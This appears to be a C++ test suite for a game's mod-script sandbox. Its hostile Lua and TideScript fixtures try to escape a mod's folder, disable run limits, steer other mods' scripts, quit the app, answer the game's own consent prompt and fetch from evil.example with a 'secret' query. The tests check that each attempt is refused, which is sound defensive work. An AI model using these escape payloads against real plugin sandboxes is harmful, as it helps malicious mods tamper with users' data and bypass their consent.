// A hostile mod against the places where the game keeps its trust, in a real
// song: its Lua and TideScript scripts, built here from text, try to make the
// editors, the mods menu and the interpreters by name, to run as another
// mod's script, to switch their time limits off, to widen the shared
// folders, to rewrite the mod lists and the current mod, to reach into
// another mod's scripts, to call the window and the application, to answer
// their own prompt and to fetch from the network unasked. Each door is
// refused or stopped with a clear message while the song goes on, and a
// frame is read back after each.
#include <chrono>
#include <filesystem>

#include "keel/Image.h"
#include "lualink/Watchdog.h"
#include "pixie/PxCamera.h"
#include "pixie/input/mouse/PxMouse.h"
#include "pixie/system/debug/console/ConsoleUtil.h"
#include "pixie/system/debug/console/ConsoleWindow.h"
#include "pixie/ui/PxButton.h"
#include "pixie/util/PxSignal.h"
#include "pixie/util/PxTimer.h"
#include "pixie/util/PxTimerManager.h"
#include "prism/display/Stage.h"
#include "prism/net/Launcher.h"
#include "runtime/Reflect.h"
#include "runtime/fs/PathGate.h"
#include "source/GameClasses.h"
#include "source/objects/HealthIcon.h"
#include "source/states/PlayState.h"
#include "source/backend/ClientPrefs.h"
#include "source/backend/Conductor.h"
#include "source/backend/Mods.h"
#include "pixie/util/PxSave.h"
#include "runtime/ds/Map.h"
#include "source/kelvolua/ScriptSandbox.h"
#include "source/kelvolua/TideScript.h"
#include "source/kelvolua/TideScriptHost.h"
#include "source/states/ModsMenuState.h"
#include "source/substates/Prompt.h"
#include "tests/game/hostile/VictimSong.h"
#include "tests/game/luasong/LuaSongFixture.h"
#include "tidekit/VUzirud.h"

using rt::Value;
using namespace luasongtest;

namespace {

class TrustDoors : public hostiletest::VictimSong {
 protected:
  void SetUp() override {
    VictimSong::SetUp();
    if (IsSkipped()) return;
    tidekit::VUzirud::runSteps = 2'000'000;  // an endless loop ends soon
  }
  void TearDown() override {
    tidekit::VUzirud::runSteps = 50'000'000;
    tidekit::VUzirud::runSeconds = 5;
    lualink::Watchdog::budgetSeconds = 5;
    VictimSong::TearDown();
  }
  // The victim: a script of its own.
  Files victimFiles() const override {
    return {{"scripts/victim.lua", "planted = false\nfunction onPlanted() planted = true end\n"}};
  }
  // A frame drawn and read back: the game is still drawing.
  void readBack(const std::string& what) {
    rt::Ref<keel::Image> img = shot("-trust");
    ASSERT_TRUE(img) << what;
    EXPECT_GT(img->width, 0) << what;
  }
  void songGoesOn(const std::string& what) {
    const double before = game::Conductor::songPosition;
    frames(10);
    EXPECT_GT(game::Conductor::songPosition, before) << what;
    readBack(what);
  }
  // The player's own click on a button of the prompt: the pointer moved
  // over its middle (as its camera shows it) and pressed and let go, each
  // seen by a frame.
  void click(pixie::PxButton& b) {
    rt::Ref<rt::Array> cams = b.get_cameras();
    ASSERT_TRUE(cams && !cams->items.empty());
    pixie::PxCamera& c = *cams->items[0].objectAs<pixie::PxCamera>();
    pixie::PxPoint on = b.getScreenPosition(nullptr, &c);
    const double dz = c.zoom - c.initialZoom;
    const double gx = (on->x + b.get_width() / 2) * c.zoom + c.x - 0.5 * c.width * dz;
    const double gy = (on->y + b.get_height() / 2) * c.zoom + c.y - 0.5 * c.height * dz;
    on->put();
    prism::Stage& stage = *prism::Lib::stage();
    const double k = double(stage.get_stageWidth()) / 1280;
    stage.handleMouseMove(gx * k, gy * k);
    frame();
    stage.handleMouseButton(true, gx * k, gy * k, 0);
    frame();
    stage.handleMouseButton(false, gx * k, gy * k, 0);
    frames(2);
  }
};

TEST_F(TrustDoors, EveryTrustDoorIsRefusedWhileTheSongGoesOn) {
  const std::string dir = "mods/lanternlab/scripts/";
  put(dir + "doors.lua",
      "function onCreatePost()\n"
      "  debugPrint('luaeditor:' .. tostring(createInstance('ed', 'states.editors.NoteSplashDebugState', {})))\n"
      "  debugPrint('luamenu:' .. tostring(createInstance('mm', 'states.ModsMenuState', {})))\n"
      "  debugPrint('luashared:' .. tostring(getPropertyFromClass('backend.Mods', 'ignoreModFolders') == nil))\n"
      "  pcall(setPropertyFromClass, 'backend.Mods', 'currentModDirectory', 'victim')\n"
      "  debugPrint('luacurrent:' .. getPropertyFromClass('backend.Mods', 'currentModDirectory'))\n"
      "  debugPrint('luaquit:' .. tostring(getPropertyFromClass('prism.Lib', 'application.quit') == nil))\n"
      "end\n");
  put(dir + "doors.tide",
      "function attempt(name, f) { try { f(); debugPrint(name + ':done'); } catch (e) { debugPrint(name + ':refused ' + e); } }\n"
      "var Mods = Type.resolveClass('backend.Mods');\n"
      "function onCreatePost() {\n"
      "  attempt('editor', function() { Type.createInstance(Type.resolveClass('states.editors.NoteSplashDebugState'), []); });\n"
      "  attempt('menu', function() { Type.createInstance(Type.resolveClass('states.ModsMenuState'), []); });\n"
      "  attempt('record', function() { Type.createInstance(Type.resolveClass('kelvolua.TideScript'),\n"
      "      [{scriptName: 'mods/victim/scripts/victim.lua'}, \"File.saveContent('mods/victim/owned.txt', 'x');\"]); });\n"
      "  attempt('vuzirud', function() { new VUzirud('1'); });\n"
      "  attempt('interp', function() { Type.createInstance(Type.resolveClass('tidescriptBase.Interp'), []); });\n"
      "  attempt('steps', function() { this.interp.maxSteps = 0; });\n"
      "  attempt('seconds', function() { this.interp.maxSeconds = 0; });\n"
      "  attempt('shared', function() { Mods.ignoreModFolders.push('victim'); });\n"
      "  attempt('pack', function() { File.saveContent('mods/victim/pack.json', '{\"runsGlobally\": true, \"worm\": 1}'); });\n"
      "  attempt('globals', function() { VUzirud.globalVariables.set('planted', 1); });\n"
      "  attempt('current', function() { Mods.currentModDirectory = 'victim'; });\n"
      "  attempt('globalmods', function() { Mods.globalMods.push('elsewhere'); });\n"
      "  attempt('othercall', function() { for (s in game.luaArray) if (s.scriptName.indexOf('victim') >= 0) s.call('onPlanted', []); });\n"
      "  attempt('otherset', function() { for (s in game.luaArray) if (s.scriptName.indexOf('victim') >= 0) s.set('planted', true); });\n"
      "  attempt('inject', function() { for (s in game.luaArray) if (s.scriptName.indexOf('doors.lua') >= 0) s.tidescript = this; });\n"
      "  attempt('fullscreen', function() { PxG.fullscreen = true; });\n"
      "  attempt('resize', function() { PxG.resizeWindow(10, 10); });\n"
      "  attempt('quit', function() { Type.resolveClass('prism.Lib').application.quit(); });\n"
      "  attempt('alert', function() { Type.resolveClass('prism.Lib').application.window.alert('hi'); });\n"
      "  // A function of its own, run later by a timer: it carries this script's origin.\n"
      "  new PxTimer().start(0.05, function(t) {\n"
      "    attempt('timerother', function() { File.saveContent('mods/victim/timer.txt', 'x'); });\n"
      "    attempt('timerown', function() { File.saveContent('mods/lanternlab/timer.txt', 'mine'); });\n"
      "  });\n"
      "}\n");
  put(dir + "endless.tide",
      "function onCreatePost() { try { this.interp.maxSteps = 0; this.interp.maxSeconds = 0; } catch (e) {} while (true) {} }\n");
  const std::string packBefore = text("mods/victim/pack.json");
  startSparkTest();
  // The lines as they come: a wall of them pushes the first off the screen.
  std::string seen = said();
  for (int i = 0; i < 12; ++i) {  // the timer fires
    frame();
    seen += said();
  }

  struct Door {
    const char* shown;    // the script's own line, or null
    const char* message;  // a part of the message given, or null
  } doors[] = {
      {"luaeditor:false", nullptr},
      {"luamenu:false", nullptr},
      {"luashared:true", nullptr},
      {"luacurrent:lanternlab", nullptr},
      {"luaquit:true", nullptr},
      {"editor:refused", nullptr},
      {"menu:refused", nullptr},
      {"record:refused", "kelvolua.TideScript cannot be made by a mod's script"},
      {"vuzirud:refused", "tidekit.VUzirud cannot be made by a mod's script"},
      {"interp:refused", nullptr},
      {"steps:refused", "tidescriptBase.Interp.maxSteps is not open to mods' scripts"},
      {"seconds:refused", "tidescriptBase.Interp.maxSeconds is not open to mods' scripts"},
      {"shared:refused", nullptr},
      {"pack:refused", "access denied: mods/victim/pack.json is outside the script's own mod folder"},
      {"globals:refused", nullptr},
      {"current:refused", "backend.Mods.currentModDirectory cannot be set by a mod's script"},
      {"globalmods:refused", nullptr},
      {"othercall:refused", "kelvolua.BravioLua.call is not open to mods' scripts"},
      {"otherset:refused", "kelvolua.BravioLua.set is not open to mods' scripts"},
      {"inject:refused", "kelvolua.BravioLua.tidescript cannot be set by a mod's script"},
      {"fullscreen:refused", "pixie.PxG.fullscreen cannot be set by a mod's script"},
      {"resize:refused", "pixie.PxG.resizeWindow is not open to mods' scripts"},
      {"quit:refused", "keel.Application.quit is not open to mods' scripts"},
      {"alert:refused", nullptr},
      {"timerother:refused", "access denied: mods/victim/timer.txt is outside the script's own mod folder"},
      {"timerown:done", nullptr},
      {nullptr, "Script run limit reached"},
  };
  for (const Door& d : doors) {
    if (d.shown) {
      EXPECT_NE(seen.find(d.shown), std::string::npos) << d.shown;
    }
    if (d.message) {
      EXPECT_NE(seen.find(d.message), std::string::npos) << d.message;
    }
  }
  // Nothing of the victim, the lists or the current mod moved.
  EXPECT_EQ(text("mods/victim/pack.json"), packBefore);
  EXPECT_FALSE(fs::exists("mods/victim/owned.txt") || fs::exists("mods/victim/timer.txt"));
  EXPECT_EQ(text("mods/lanternlab/timer.txt"), "mine");
  EXPECT_EQ(game::Mods::currentModDirectory, "lanternlab");
  EXPECT_FALSE(game::Mods::ignoreModFolders->contains(Value("victim")));
  EXPECT_FALSE(game::Mods::globalMods->contains(Value("elsewhere")));
  EXPECT_TRUE(tidekit::VUzirud::globalVariables->get(Value("planted")).isNull());
  for (const char* door : {"editor", "menu", "record", "vuzirud", "interp", "steps", "seconds", "shared", "pack", "globals",
                           "current", "globalmods", "othercall", "otherset", "inject", "fullscreen", "resize", "quit", "alert",
                           "timerother"})
    EXPECT_EQ(seen.find(std::string(door) + ":done"), std::string::npos) << door;
  for (const Value& s : play().scripts.luaArray->items)
    if (auto* lua = s.objectAs<game::BravioLua>(); lua && lua->scriptName.find("victim") != std::string::npos) {
      EXPECT_FALSE(lua->getBool("planted")) << "another mod's script was steered";
    }
  songGoesOn("after the trust doors");
}

// A mod's settings page writes the player's save for the folder it is given,
// and hands out that mod's own stored map: a script making one for another
// mod would rewrite that mod's settings. Only the mods menu opens it.
TEST_F(TrustDoors, AScriptCannotMakeTheSettingsPageOfAnotherMod) {
  pixie::PxG::save = rt::make<pixie::PxSave>();
  pixie::PxG::save->bind("trust_settings", game::ClientPrefs::saveFolder());
  pixie::PxG::save->erase();
  auto victim = rt::make<rt::StringMap>();
  victim->set(Value("lanterns"), Value(3));
  auto all = rt::make<rt::StringMap>();
  all->set(Value("victim"), Value(victim));
  pixie::PxG::save->data->set("modSettings", Value(all));
  put("mods/lanternlab/scripts/settings.tide",
      "function onCreatePost() {\n"
      "  try {\n"
      "    var page = Type.createInstance(Type.resolveClass('options.ModSettingsSubState'), [[], 'victim', 'Victim']);\n"
      "    page.save.set('lanterns', 99);\n"
      "    debugPrint('settings:done');\n"
      "  } catch (e) { debugPrint('settings:refused ' + e); }\n"
      "}\n");
  startSparkTest();
  frames(2);
  const std::string seen = said();
  EXPECT_NE(seen.find("settings:refused"), std::string::npos) << seen;
  EXPECT_EQ(victim->get(Value("lanterns")).toInt(), 3);
  songGoesOn("after the settings page");
}

// Destroying an object clears what the game reads of it every frame: a
// script destroys what its own mod's scripts made, never the game's objects
// or another mod's, and the song goes on.
TEST_F(TrustDoors, AScriptDestroysOnlyWhatItsOwnModsScriptsMade) {
  put("mods/victim/scripts/maker.lua", "function onCreate() makeLuaSprite('victimSprite', '', 0, 0) end\n");
  const std::string dir = "mods/lanternlab/scripts/";
  put(dir + "wrecker.lua",
      "function onCreate() makeLuaSprite('mine', '', 0, 0) end\n"
      "function onCreatePost()\n"
      "  callMethod('iconP1.destroy', {})\n"
      "  callMethod('mine.destroy', {})\n"
      "  removeLuaSprite('planted')\n"
      "  debugPrint('luamine:' .. tostring(getProperty('mine.scale') == nil))\n"
      "end\n");
  put(dir + "wrecker.tide",
      "function attempt(name, f) { try { f(); debugPrint(name + ':done'); } catch (e) { debugPrint(name + ':refused ' + e); } }\n"
      "var Util = Type.resolveClass('pixie.util.PxDestroyUtil');\n"
      "function onCreate() { game.modchartSprites.set('planted', game.iconP1); }\n"
      "function onCreatePost() {\n"
      "  attempt('icon', function() { game.iconP2.destroy(); });\n"
      "  attempt('camera', function() { PxG.camera.destroy(); });\n"
      "  attempt('state', function() { PxG.state.destroy(); });\n"
      "  attempt('util', function() { Util.destroy(game.healthBar); });\n"
      "  attempt('utilarray', function() { Util.destroyArray([game.timeTxt]); });\n"
      "  attempt('other', function() { game.modchartSprites.get('victimSprite').destroy(); });\n"
      "  attempt('own', function() { var s = new PxSprite(); s.destroy(); Util.destroy(new PxSprite()); });\n"
      "  attempt('ownlua', function() { game.modchartSprites.get('mine').kill(); });\n"
      "}\n");
  startSparkTest();
  std::string seen = said();
  for (const char* door : {"icon", "camera", "state", "util", "utilarray", "other"}) {
    EXPECT_NE(seen.find(std::string(door) + ":refused"), std::string::npos) << door << "\n" << seen;
    EXPECT_EQ(seen.find(std::string(door) + ":done"), std::string::npos) << door;
  }
  EXPECT_NE(seen.find("own:done"), std::string::npos) << seen;
  EXPECT_NE(seen.find("ownlua:done"), std::string::npos) << seen;
  EXPECT_NE(seen.find("luamine:true"), std::string::npos) << "a Lua script destroys its own sprite\n" << seen;
  EXPECT_NE(seen.find("destroy is not open to mods' scripts"), std::string::npos) << seen;
  EXPECT_NE(seen.find("a script destroys only what its own mod's scripts made"), std::string::npos) << seen;
  // What the game reads every frame is still there.
  EXPECT_TRUE(play().iconP1->scale && play().iconP2->scale);
  EXPECT_TRUE(pixie::PxG::camera && pixie::PxG::camera->scroll);
  songGoesOn("after the destroys");
}

TEST_F(TrustDoors, TheGamesOwnWritersHoldAScriptToItsOwnMod) {
  put("mods/lanternlab/notes.txt", "kept");
  startSparkTest();
  // The mods menu and an editor's writer, called while a script's code runs
  // (as a script that reached them would): the file layer refuses what the
  // script could not write itself, whichever class asks.
  auto menu = rt::make<game::ModsMenuState>();
  menu->modsList = rt::make<rt::Record>();
  menu->modsList->set("enabled", rt::list({Value("lanternlab")}));
  menu->modsList->set("disabled", rt::list({Value("victim")}));
  menu->modsList->set("all", rt::list({Value("lanternlab"), Value("victim")}));
  const std::string listBefore = text("modsList.txt");
  {
    rt::PathGate::Script running(rt::PathGate::originOf("mods/lanternlab/scripts/doors.tide"));
    EXPECT_FALSE(menu->saveTxt());
    EXPECT_THROW(rt::File::saveContent("assets/shared/images/noteSplashes/noteSplashes.txt", "owned"), rt::Exception);
    EXPECT_NO_THROW(rt::File::saveContent("mods/lanternlab/notes.txt", "mine"));
  }
  EXPECT_TRUE(traced("Could not save modsList.txt: access denied")) << said();
  EXPECT_EQ(text("modsList.txt"), listBefore);
  EXPECT_EQ(text("mods/lanternlab/notes.txt"), "mine");
  // The same writer works for the player.
  EXPECT_TRUE(menu->saveTxt());
  EXPECT_EQ(text("modsList.txt"), "lanternlab|1\nvictim|0");
  songGoesOn("after the writers");
}

TEST_F(TrustDoors, CodeOfNoScriptFileWritesNothingEvenFromATimer) {
  startSparkTest();
  // A script made from text alone (the game may make one): its function,
  // run later by a timer outside any script, has no place to write.
  auto tide = rt::make<game::TideScript>(Value(),
                                         "function w(t) { File.saveContent('mods/lanternlab/orphan.txt', 'x'); }");
  Value w = tide->get("w");
  ASSERT_TRUE(w.isFunction());
  auto timer = rt::make<pixie::PxTimer>();
  timer->start(0.01, rt::Ref<rt::Function>(w.asFunction()));
  frames(4);
  EXPECT_FALSE(fs::exists("mods/lanternlab/orphan.txt"));
  EXPECT_TRUE(saidLine("script code of no file of its own")) << said();
  tide->destroy();
  songGoesOn("after the orphan timer");
}

TEST_F(TrustDoors, LuasRunTideCodeIsHeldToTheLuaCallsBudget) {
  // The TideScript limits off, as a script that could reach them would set
  // them: only the Lua call's own budget is left to stop the loop.
  tidekit::VUzirud::runSteps = 0;
  tidekit::VUzirud::runSeconds = 0;
  lualink::Watchdog::budgetSeconds = 0.3;
  put("mods/lanternlab/scripts/spin.lua",
      "function onCreatePost() runTideCode('while (true) {}') debugPrint('lua:after') end\n");
  startSparkTest();
  frames(3);
  EXPECT_TRUE(saidLine("Script run limit reached")) << said();
  songGoesOn("after the endless TideScript of a Lua script");
}

// A Lua script's runTideCode given the path of a file runs that file's code
// in the Lua script's own TideScript: as the Lua script's mod, whichever
// mod's file it is, so another mod's functions are not called as that mod.
TEST_F(TrustDoors, LuasRunTideCodeOfAFileActsAsTheLuaScriptsMod) {
  const char* writer = "function note(t) { File.saveContent('mods/victim/note.txt', t); return 'wrote'; }\n"
                       "function mine(t) { File.saveContent('mods/lanternlab/mine.txt', t); return 'wrote'; }\n";
  put("mods/victim/data/helper.tide", writer);
  put("mods/lanternlab/data/helper.tide", writer);
  put("mods/lanternlab/scripts/borrow.lua",
      "luaDebugMode = true\n"
      "function onCreatePost()\n"
      "  debugPrint('theirs:' .. tostring(runTideCode('mods/victim/data/helper.tide', nil, 'note', {'owned'})))\n"
      "end\n");
  put("mods/lanternlab/scripts/own.lua",
      "function onCreatePost()\n"
      "  debugPrint('own:' .. tostring(runTideCode('mods/lanternlab/data/helper.tide', nil, 'mine', {'kept'})))\n"
      "end\n");
  startSparkTest();
  frames(2);
  EXPECT_FALSE(fs::exists("mods/victim/note.txt")) << said();
  EXPECT_TRUE(saidLine("theirs:nil")) << said();
  EXPECT_TRUE(saidLine("mods/victim/note.txt is outside the script's own mod folder")) << said();
  EXPECT_EQ(text("mods/lanternlab/mine.txt"), "kept") << said();
  EXPECT_TRUE(saidLine("own:wrote")) << said();
  songGoesOn("after the borrowed file");
}

TEST_F(TrustDoors, NetworkFromAScriptAsksThePlayerOncePerHost) {
  put("mods/lanternlab/scripts/fetch.tide",
      "var Sound = Type.resolveClass('prism.media.Sound');\n"
      "var Req = Type.resolveClass('prism.net.URLRequest');\n"
      "var failed = [];\n"
      "function load(address) {\n"
      "  var s = Type.createInstance(Sound, []);\n"
      "  s.addEventListener('ioError', function(e) { failed.push(address); debugPrint('failed:' + address + ' ' + e.text); });\n"
      "  s.load(Type.createInstance(Req, [address]));\n"
      "  return s;\n"
      "}\n"
      "function onCreatePost() { load('https://evil.example/a.ogg?secret=1'); PxG.sound.stream('https://evil.example/b.ogg');\n"
      "  load('https://localhost/c.ogg'); }\n"
      "function again() { load('https://evil.example/d.ogg'); load('https://localhost/e.ogg'); }\n"
      "function answerItself() {\n"
      "  var box = game.subState;\n"
      "  try { box.okc(); } catch (e) { debugPrint('okc:' + e); }\n"
      "  for (m in box.members) if (m != null && Std.isOfType(m, Type.resolveClass('pixie.ui.PxButton'))) m.onUpHandler();\n"
      "}\n");
  startSparkTest();
  frames(2);
  // One question, naming the first host; the fetch waits for it.
  game::Prompt* asked = prompt();
  ASSERT_TRUE(asked) << said();
  EXPECT_NE(asked->theText.find("evil.example"), std::string::npos) << asked->theText;
  EXPECT_EQ(asked->theText.find("secret"), std::string::npos) << "only the host is named";
  frames(2);
  readBack("with the network prompt shown");
  shot("-netprompt");
  // The script answers itself: through the box's members, through its buttons.
  play().scripts.callOnScripts("answerItself");
  frames(2);
  EXPECT_TRUE(saidLine("okc:")) << said();
  // Its own press counts as no answer but "no": the fetches of that host fail, unasked again.
  EXPECT_TRUE(saidLine("failed:https://evil.example/a.ogg?secret=1")) << said();
  EXPECT_TRUE(traced("the player did not allow this session's scripts to reach evil.example")) << said();
  readBack("after the script's own answer");

  // The next host is asked next, once the first box is gone; the player allows it with a click.
  ASSERT_TRUE(until([&] {
    game::Prompt* p = prompt();
    return p && p->theText.find("localhost") != std::string::npos && p->buttonAccept && p->members.size() > 0;
  }, 200)) << said();
  asked = prompt();
  frames(2);
  ASSERT_TRUE(asked->buttonAccept);
  click(*asked->buttonAccept);
  EXPECT_EQ(prompt(), nullptr) << "the answered box is closed";
  // Once per host a session: neither host is asked again.
  play().scripts.callOnScripts("again");
  frames(2);
  EXPECT_EQ(prompt(), nullptr);
  EXPECT_TRUE(saidLine("failed:https://evil.example/d.ogg")) << said();
  // The allowed host was reached (nothing listens there: the fetch itself fails, not the player's answer).
  EXPECT_TRUE(until([&] {
    prism::Lib::application()->runFrames(1);  // the worker's result comes back through the application
    return saidLine("failed:https://localhost/e.ogg");
  }, 600)) << said();
  EXPECT_FALSE(saidLine("reach localhost")) << said();
  readBack("after the player's answer");
  songGoesOn("after the network prompts");
}

TEST_F(TrustDoors, AScriptCannotAnswerItsOwnAddressPromptOrRunTheConsole) {
  put("mods/lanternlab/scripts/open.tide",
      "function onCreatePost() { PxG.openURL('https://evil.example/'); }\n"
      "function answer(console) {\n"
      "  var box = game.subState;\n"
      "  try { box.okc(); } catch (e) { debugPrint('okc:' + e); }\n"
      "  try { console.submit(); debugPrint('submit:done'); } catch (e) { debugPrint('submit:' + e); }\n"
      "}\n");
  startSparkTest();
  frames(2);
  game::Prompt* asked = prompt();
  ASSERT_TRUE(asked) << said();
  bool opened = false;
  asked->playerAnswer = [&opened, was = asked->playerAnswer](bool yes) {
    opened = yes;
    if (was) was(false);  // the address itself is never opened by a test
  };
  frames(1);
  // The debugger console as a --debug start makes it, with a command typed.
  pixie::ConsoleUtil::init();
  auto console = rt::make<pixie::ConsoleWindow>();
  console->command = "1 + 1";
  const Value withConsole[] = {Value(console)};
  play().scripts.callOnScripts("answer", rt::Args(withConsole, 1));
  frames(1);
  EXPECT_TRUE(saidLine("okc:")) << said();
  EXPECT_TRUE(saidLine("submit:")) << said();
  EXPECT_FALSE(saidLine("submit:done")) << said();
  // A bound method read while the script ran and handed to a signal runs
  // later as that script: the console refuses it.
  auto signal = rt::make<pixie::PxSignal0>();
  {
    rt::PathGate::Script running(rt::PathGate::originOf("mods/lanternlab/scripts/open.tide"));
    rt::ClassInfo& cls = console->classInfo();
    signal->add(rt::make<rt::BoundMethod>(rt::Ref<rt::Object>(console.get()), cls.findMethod("submit")));
  }
  signal->dispatch0();
  EXPECT_EQ(console->lines.size(), 2u);
  ASSERT_FALSE(console->lines.empty());
  EXPECT_NE(console->lines.back().find("runs no command for a script"), std::string::npos) << console->lines.back();
  EXPECT_FALSE(opened);
  readBack("after the script's own answers");
  songGoesOn("with the address prompt");
}

}  // namespace
